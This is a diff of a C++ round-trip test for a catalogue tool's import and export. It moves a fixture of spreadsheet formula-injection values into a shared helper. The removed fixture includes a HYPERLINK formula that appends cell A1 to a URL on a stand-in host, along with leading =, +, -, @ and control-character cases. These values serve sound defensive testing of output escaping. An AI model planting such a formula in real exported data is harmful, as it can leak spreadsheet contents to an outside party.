@@ -101,30 +101,11 @@ class RoundTrip : public Import, public ::testing::WithParamInterface<Format> {
         catalogue(
             "k.lit",
             {.passwort = tooltest::scrambled("geheim"), .MaxMemoZahl = "3", .memodir = "memos"},
-            {full, without, second, formulas()});
+            {full, without, second, tooltest::formulaFields()});
         std::filesystem::create_directory(dir.path() / "memos");
         write("memos/1.lit", memo1);
         write("memos/2.lit", memo2);
         write("memos/3.lit", memo3);
-    }
-    // Fields that a spreadsheet would take for formulas, and fields that begin with
-    // the apostrophe that guards them.
-    static fixture::Fields formulas() {
-        fixture::Fields f;
-        f.Titel = "=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")";
-        f.Name = "+49 30";
-        f.Vorname = "-";
-        f.Verlag = "@Verlag";
-        f.diskriptor[0] = "\tTab";
-        f.diskriptor[1] = "\rCR";
-        f.diskriptor[2] = "'Tis";
-        f.diskriptor[3] = "''";
-        f.diskriptor[4] = "=1+1";
-        f.ISBN = "-1";
-        f.Abgdatum = "'";
-        f.signatur = "@1";
-        f.nummer = 3;
-        return f;
     }
     const std::string memo1 = memoFile(
         {"Erste Zeile", "zweite; mit \"Zitat\", Komma", "", "\xDCmlaut \x80", "Tab\there"});
